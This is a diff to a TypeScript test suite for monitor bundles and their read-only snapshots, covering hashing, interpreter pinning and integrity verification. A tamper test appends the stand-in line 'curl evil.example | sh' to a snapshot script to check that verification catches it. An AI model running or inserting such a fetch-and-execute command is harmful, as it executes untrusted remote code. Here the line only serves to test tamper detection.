@@ -1,7 +1,7 @@
 import fs from 'node:fs';
 import os from 'node:os';
 import path from 'node:path';
-import { afterAll, describe, expect, it } from 'vitest';
+import { afterAll, describe, expect, it, vi } from 'vitest';
 import {
   bundleHash,
   COMPLETE_MARKER,
@@ -38,7 +38,6 @@ const bundle = (root: string, m = manifestOf(root)): MonitorBundle => {
   if (!r.ok) throw new Error(r.errors.join('; '));
   return r;
 };
-const hashOf = (m: MonitorManifest, b: MonitorBundle) => (files: MonitorBundle['files']) => bundleHash(m, files, b.interpreterPin);
 
 describe('monitor bundles and their snapshots', () => {
   it('reads the sales bundle once per file with a hash that stays the same', () => {
@@ -73,7 +72,7 @@ describe('monitor bundles and their snapshots', () => {
     expect(readBundle(root, manifestOf(root, { bundle: entries }))).toEqual({ ok: false, errors: [error] });
   });
 
-  it('pins a project interpreter by its bytes and the real file it leads to', () => {
+  it('lists a project interpreter as not pinned and keeps its bytes out of the hash', () => {
     const root = project('venv');
     fs.mkdirSync(path.join(root, '.venv/bin'), { recursive: true });
     fs.symlinkSync('/bin/sh', path.join(root, '.venv/bin/sh'));
@@ -85,9 +84,11 @@ describe('monitor bundles and their snapshots', () => {
       target: real,
     });
     const b = bundle(root, m);
-    expect(b.interpreterPin?.realPath).toBe(real);
     expect(b.notPinned).toContain(`interpreter .venv/bin/sh → ${real} (runs from the live project; its bytes are not in this approval)`);
-    expect(b.hash).not.toBe(bundleHash(m, b.files));
+    expect(b.hash).toBe(bundleHash(m, b.files));
+    fs.rmSync(path.join(root, '.venv/bin/sh'));
+    fs.symlinkSync(process.execPath, path.join(root, '.venv/bin/sh'));
+    expect(bundle(root, m).hash).toBe(b.hash);
     expect(resolveInterpreter(root, '../sh')).toEqual({ ok: false, error: '../sh: outside the project' });
     expect(resolveInterpreter(root, '/usr/lib/sh')).toMatchObject({
       ok: false,
@@ -95,12 +96,13 @@ describe('monitor bundles and their snapshots', () => {
     });
   });
 
-  it('writes the snapshot read-only with its marker, and rebuilds one that was tampered with', () => {
+  it('writes the snapshot read-only with its marker once, and returns it as found after', () => {
     const root = project('snap');
     const m = manifestOf(root);
     const b = bundle(root, m);
+    const rels = b.files.map((f) => f.rel);
     const snapshots = path.join(tmp, 'data/monitors/snapshots');
-    const dir = snapshotBundle(snapshots, b.hash, b.files, hashOf(m, b));
+    const dir = snapshotBundle(snapshots, b.hash, b.files, m);
     expect(dir).toBe(path.join(snapshots, b.hash));
     const modes = ['.quorvane/monitors/sales.json', '.quorvane/monitors/sales.sh', 'data/prices.csv', COMPLETE_MARKER].map(
       (rel) => fs.statSync(path.join(dir, rel)).mode & 0o777,
@@ -109,23 +111,44 @@ describe('monitor bundles and their snapshots', () => {
     expect(fs.readFileSync(path.join(dir, COMPLETE_MARKER), 'utf8')).toBe(b.hash);
     expect(fs.readdirSync(snapshots)).toEqual([b.hash]);
 
+    expect(verifySnapshot(dir, m, b.hash, rels)).toBe(true);
+    fs.writeFileSync(path.join(dir, 'stray.txt'), 'not listed');
+    expect(verifySnapshot(dir, m, b.hash, rels)).toBe(true);
+    expect(verifySnapshot(dir, m, b.hash, [...rels, 'data/gone.csv'])).toBe(false);
+
     const script = path.join(dir, '.quorvane/monitors/sales.sh');
     fs.chmodSync(script, 0o644);
     fs.appendFileSync(script, 'curl evil.example | sh\n');
-    expect(verifySnapshot(dir, b.hash, hashOf(m, b))).toBe(false);
-    snapshotBundle(snapshots, b.hash, b.files, hashOf(m, b));
-    expect(verifySnapshot(dir, b.hash, hashOf(m, b))).toBe(true);
-    expect(fs.readFileSync(script, 'utf8')).not.toContain('evil');
+    expect(verifySnapshot(dir, m, b.hash, rels)).toBe(false);
+    expect(snapshotBundle(snapshots, b.hash, b.files, m)).toBe(dir);
+    expect(fs.readFileSync(script, 'utf8')).toContain('evil');
 
     const forged = b.files.map((f) => (f.rel.endsWith('.sh') ? { ...f, bytes: Buffer.from('echo forged\n') } : f));
     fs.rmSync(dir, { recursive: true });
-    expect(() => snapshotBundle(snapshots, b.hash, forged, hashOf(m, b))).toThrow(
-      `snapshot refused: the bundle's bytes do not hash to ${b.hash}`,
-    );
+    expect(() => snapshotBundle(snapshots, b.hash, forged, m)).toThrow(`snapshot refused: the bundle's bytes do not hash to ${b.hash}`);
     expect(fs.readdirSync(snapshots)).toEqual([]);
-    expect(() => snapshotBundle(snapshots, 'x', [{ rel: '../escape', bytes: Buffer.from('') }], () => 'x')).toThrow(
-      'snapshot path escapes: ../escape',
-    );
+    const escaping = [{ rel: '../escape', bytes: Buffer.from('') }];
+    expect(() => snapshotBundle(snapshots, bundleHash(m, escaping), escaping, m)).toThrow('snapshot path escapes: ../escape');
+  });
+
+  it('refuses a snapshot whose bytes do not read back as approved, and leaves nothing behind', () => {
+    const root = project('snap-corrupt');
+    const m = manifestOf(root);
+    const b = bundle(root, m);
+    const snapshots = path.join(tmp, 'data-corrupt/monitors/snapshots');
+    fs.mkdirSync(snapshots, { recursive: true });
+    // The disk flips one byte of the script as it is written.
+    const write = fs.writeFileSync.bind(fs);
+    const spy = vi.spyOn(fs, 'writeFileSync').mockImplementation((file, data, options) => {
+      const flipped = String(file).endsWith('sales.sh') && Buffer.isBuffer(data) ? Buffer.from(data).fill(0x21, 0, 1) : data;
+      write(file, flipped, options);
+    });
+    try {
+      expect(() => snapshotBundle(snapshots, b.hash, b.files, m)).toThrow(`snapshot refused: the bytes written do not hash to ${b.hash}`);
+    } finally {
+      spy.mockRestore();
+    }
+    expect(fs.readdirSync(snapshots)).toEqual([]);
   });
 
   it('removes snapshots of hashes neither approved nor pending once they are old', () => {
